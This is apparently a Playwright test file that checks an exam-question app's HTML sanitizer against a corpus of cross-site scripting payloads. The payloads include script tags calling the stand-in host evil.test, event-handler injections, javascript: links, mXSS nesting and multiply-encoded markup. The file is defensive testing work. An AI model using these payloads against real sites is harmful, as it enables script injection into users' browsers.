import { expect, test } from './fixtures'
import { mountComponent } from './harness'

const GIF = 'data:image/gif;base64,R0lGODlhAQABAAAAACw='
const EVIL = 'evil.test'

// Stems as a hostile question bank (or a tampered photo analysis) could send them.
const CORPUS = [
  `<script>window.__pwned = 'script'; fetch('http://${EVIL}/script')</script>题干一`,
  `<img src="x" onerror="window.__pwned = 'onerror'">`,
  `<p onclick="window.__pwned = 'onclick'" onmouseover="window.__pwned = 'hover'">点这段</p>`,
  `<a href="javascript:window.__pwned = 'js-link'">脚本链接</a>`,
  `<a href=" JaVaScRiPt:window.__pwned = 'js-link-2'">脚本链接二</a>`,
  `<a href="data:text/html,<script>parent.__pwned = 'data-link'</script>">数据链接</a>`,
  `<svg onload="window.__pwned = 'svg'"><image href="http://${EVIL}/svg-image.png"/><script>window.__pwned = 'svg-script'</script></svg>`,
  `<iframe src="http://${EVIL}/frame"></iframe><iframe srcdoc="<script>parent.__pwned = 'srcdoc'</script>"></iframe>`,
  `<object data="http://${EVIL}/object"></object><embed src="http://${EVIL}/embed">`,
  `<video poster="http://${EVIL}/poster.png"><source src="http://${EVIL}/v.mp4"></video><audio src="http://${EVIL}/a.mp3" autoplay></audio>`,
  `<link rel="stylesheet" href="http://${EVIL}/link.css"><style>@import url(http://${EVIL}/import.css); p { background: url(http://${EVIL}/rule.png) }</style>`,
  `<p style=background:url(http://${EVIL}/unquoted.png)>无引号样式</p>`,
  `<img src="${GIF}" style=background-image:url(http://${EVIL}/img-style.png)>`,
  `<img src="${GIF}" srcset="http://${EVIL}/srcset.png 2x">`,
  `<form action="http://${EVIL}/form"><input type="image" src="http://${EVIL}/input.png"><button>提交</button></form>`,
  `<base href="http://${EVIL}/"><img src="relative.png"><meta http-equiv="refresh" content="0;url=http://${EVIL}/meta">`,
  `<math><mtext><table><mglyph><style><img src=x onerror="window.__pwned = 'mxss'">`,
  `<div style="position:fixed;inset:0;z-index:9999" onclick="window.__pwned = 'overlay'">覆盖层</div>`,
  // encoded twice: the clean-up turns these into markup, the sanitizer must still catch them
  `&amp;lt;img src=x onerror=&amp;quot;window.__pwned = 'twice'&amp;quot;&amp;gt;`,
  `&amp;lt;iframe src=&amp;quot;http://${EVIL}/twice-frame&amp;quot;&amp;gt;&amp;lt;/iframe&amp;gt;`,
  `&amp;#60;script&amp;#62;window.__pwned = 'twice-numeric'&amp;#60;/script&amp;#62;`,
  // encoded three times: one level stays, shown as text
  `&amp;amp;lt;script&amp;amp;gt;window.__pwned = 'thrice'&amp;amp;lt;/script&amp;amp;gt;三重编码`,
  `<img src="data:image/svg+xml,<svg xmlns='http://www.w3.org/2000/svg' onload='parent.__pwned=1'><image href='http://${EVIL}/in-svg.png'/></svg>">`,
]

test('hostile stems and analyses run no script and request nothing from another origin', async ({ page }) => {
  const foreign: string[] = []
  page.on('request', (request) => {
    if (request.url().includes(EVIL)) foreign.push(request.url())
  })
  const dialogs: string[] = []
  page.on('dialog', (dialog) => {
    dialogs.push(dialog.message())
    void dialog.dismiss()
  })

  const messages = CORPUS.map((stem, i) => ({
    id: `a${i}`,
    role: 'assistant',
    content: '',
    matchedQuestion: { id: `q_${String(i).padStart(12, '0')}`, relevance_score: 0.9 },
    questionPreview: { question_id: `q_${String(i).padStart(12, '0')}`, stem },
  }))
  messages.push({
    id: 'analysis',
    role: 'assistant',
    content: '',
    photoAnalysis: { answer: CORPUS.join(''), question_type: '图推', quick_steps: [] },
  } as never)
  await mountComponent(page, 'AgentMessageList', {
    messages,
    expandedPlanWeekMessageIds: [],
    messageFeedback: {},
    planTaskPresentation: {},
    agentCardPresentation: {},
  })
  await expect(page.getByText('AI考场解析')).toBeVisible()
  await expect(page.getByText('题干一').first()).toBeVisible()
  // what was encoded three times stays text
  await expect(page.getByText("<script>window.__pwned = 'thrice'</script>三重编码").first()).toBeVisible()

  for (const text of ['点这段', '脚本链接', '脚本链接二', '数据链接', '覆盖层']) await page.getByText(text, { exact: true }).first().click()
  await page.mouse.move(10, 10)
  await page.waitForTimeout(500)

  const rendered = page.locator('.cw-rich-text')
  const report = await rendered.evaluateAll((roots) => {
    const elements = roots.flatMap((r) => Array.from(r.querySelectorAll('*')))
    return {
      tags: [...new Set(elements.map((e) => e.tagName.toLowerCase()))].sort(),
      handlers: elements.flatMap((e) => Array.from(e.attributes).filter((a) => a.name.startsWith('on')).map((a) => a.name)),
      links: elements.filter((e) => e.hasAttribute('href')).map((e) => e.getAttribute('href')),
      sources: elements.filter((e) => e.hasAttribute('src')).map((e) => e.getAttribute('src')!.slice(0, 20)),
      styles: elements.filter((e) => e.hasAttribute('style')).map((e) => e.tagName.toLowerCase() + ':' + e.getAttribute('style')),
    }
  })
  expect(report.tags.filter((t) => !['p', 'div', 'span', 'a', 'img', 'table', 'br', 'button'].includes(t))).toEqual([])
  expect(report.handlers).toEqual([])
  expect(report.links).toEqual([])
  expect(report.sources.every((s) => s.startsWith('data:image/'))).toBe(true)
  expect(report.styles.every((s) => s.startsWith('img:display:'))).toBe(true)

  expect(await page.evaluate(() => (window as unknown as { __pwned?: unknown }).__pwned)).toBeUndefined()
  expect(dialogs).toEqual([])
  expect(foreign).toEqual([])
  // the app never left its page
  expect(new URL(page.url()).hostname).toMatch(/localhost$/)
})

// The allow-list itself, in the browser that runs it (the unit-test DOM does not parse like one).
test('the allow-list keeps text markup, http links and safe pictures only', async ({ page }) => {
  const cases: [string, string][] = [
    ['<p>甲<b>乙</b><sub>2</sub></p><table><tbody><tr><td colspan="2">格</td></tr></tbody></table>', '<p>甲<b>乙</b><sub>2</sub></p><table><tbody><tr><td colspan="2">格</td></tr></tbody></table>'],
    ['<p onclick="x()">a<script>x()</script></p>', '<p>a</p>'],
    ['<a href="https://example.com/x">x</a>', '<a href="https://example.com/x">x</a>'],
    ['<a href="javascript:x()">a</a><a href="data:text/html,x">b</a><a href="mailto:a@b.c">c</a><a href="/rel">d</a>', '<a>a</a><a>b</a><a>c</a><a>d</a>'],
    // a picture without a text of its own is read as decoration; one given is kept
    [`<img src="http://a.example/1.png"><img src="${GIF}" alt="图一">`, `<img src="http://a.example/1.png" alt=""><img src="${GIF}" alt="图一">`],
    // a picture whose source is refused is left out: it would show as a broken box
    ['<img src="javascript:x()"><img src="data:text/html,x"><img src="rel.png"><img src="//cdn.example/x.png">', ''],
    [`<img style="display:block;max-width:100%" src="${GIF}"><p style="display:block">p</p>`, `<img style="display:block;max-width:100%" src="${GIF}" alt=""><p>p</p>`],
    [`<img style="background:url(http://x.example/a.png)" src="${GIF}"><img style="position:fixed;inset:0" src="${GIF}">`, `<img src="${GIF}" alt=""><img src="${GIF}" alt="">`],
    ['<iframe src="https://x.example"></iframe><svg><circle></circle></svg><form><input></form><style>p{}</style>x', 'x'],
    ['<img data-latex="x^2" data-track="1" class="kfformula" id="logo">', ''],
    [`<img data-latex="x^2" data-track="1" class="kfformula" src="${GIF}">`, `<img data-latex="x^2" src="${GIF}" alt="">`],
    // what the question rendering writes on a picture, and nothing like it elsewhere
    [
      `<img data-preview-src="https://a.example/1.png" class="formula tiku-rich-image" src="https://a.example/1.png">`,
      `<img data-preview-src="https://a.example/1.png" class="formula tiku-rich-image" src="https://a.example/1.png" alt="">`,
    ],
    [
      '<img data-preview-src="javascript:x()" class="tiku-rich-image x&quot;y"><p class="tiku-rich-image" data-preview-src="https://a.example/1.png">p</p>',
      '<p>p</p>',
    ],
    ['', ''],
  ]
  await page.goto('/?device=ios')
  await page.waitForFunction(() => !!(window as unknown as { __cwShell?: { tools?: { sanitizeHtml?: unknown } } }).__cwShell?.tools?.sanitizeHtml)
  const got = await page.evaluate(
    (inputs) =>
      Promise.all(
        inputs.map((html) => (window as unknown as { __cwShell: { tools: { sanitizeHtml(h: string): Promise<string> } } }).__cwShell.tools.sanitizeHtml(html)),
      ),
    cases.map((c) => c[0]),
  )
  expect(got).toEqual(cases.map((c) => c[1]))
})
